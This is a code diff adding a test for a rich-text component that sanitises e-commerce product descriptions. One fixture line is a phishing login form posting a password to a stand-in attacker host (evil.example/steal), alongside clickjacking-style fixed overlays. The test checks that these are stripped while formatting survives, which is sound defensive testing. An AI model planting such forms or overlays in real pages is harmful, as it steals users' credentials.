@@ -188,6 +188,32 @@ describe('rich text and the web view', () => {
     expect(html).toContain('rel="noopener noreferrer"')
   })
 
+  it('removes forms and overlays but keeps the formatting of a goods description', async () => {
+    const description = [
+      '<p style="text-align: center; color: #e54d42; font-size: 16px;"><strong>春季新茶</strong> 限时特惠</p>',
+      '<p style="margin: 10px 0; padding-left: 8px;"><img class="timg" src="media/goods/album/g-01-2.png" style="width: 100%;"></p>',
+      '<div style="position: fixed; inset: 0; z-index: 9999; background: #fff;">恭喜中奖</div>',
+      '<p style="position: absolute; top: 0; margin-top: -200px; color: #333;">浮层</p>',
+      '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>',
+      '<table style="width: 100%;"><tr><td style="text-align: right;">产地</td><td>云南</td></tr></table>',
+    ].join('')
+    const rich = mount(RichText, { props: { html: description } })
+    await vi.waitFor(() => expect(rich.html()).toContain('春季新茶'))
+    const box = rich.find('.rich-text').element as HTMLElement
+    expect(box.querySelector('form, input, button')).toBeNull()
+    expect(box.textContent).not.toContain('登录')
+    const styles = [...box.querySelectorAll<HTMLElement>('[style]')].map((el) => el.getAttribute('style') ?? '')
+    expect(styles.join(';')).not.toMatch(/position|margin-top: -/)
+    const title = box.querySelector('p') as HTMLElement
+    expect(title.style.textAlign).toBe('center')
+    expect(title.style.color).toBe('rgb(229, 77, 66)')
+    expect(box.querySelector('img')?.style.width).toBe('100%')
+    expect((box.querySelectorAll('p')[1] as HTMLElement).style.margin).toBe('10px 0px')
+    expect(box.querySelector('td')?.style.textAlign).toBe('right')
+    // The overlays stay, in the text flow, as the text they hold.
+    expect(box.textContent).toContain('恭喜中奖')
+  })
+
   it.each([
     ['https://www.example.com/a?b=1', 'https://www.example.com/a?b=1'],
     ['http://www.example.com', 'http://www.example.com/'],
